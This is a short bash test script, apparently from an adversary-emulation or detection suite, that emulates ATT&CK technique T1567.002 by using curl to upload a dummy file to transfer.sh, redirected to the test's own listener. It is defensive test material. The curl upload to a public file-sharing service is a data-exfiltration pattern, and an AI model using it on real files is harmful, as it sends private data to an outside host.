#!/bin/bash
# T1567.002: curl uploads a file to a file-sharing service. The service's name
# is resolved to the test's own listener.
set -eu
work=${TECHNIQUE_WORK:?}
host=${TECHNIQUE_EGRESS:?}
echo "technique test" > "$work/upload.txt"
curl -s -m 3 --resolve "transfer.sh:${host##*:}:${host%:*}" -T "$work/upload.txt" \
  "http://transfer.sh:${host##*:}/upload.txt" >/dev/null 2>&1 || true
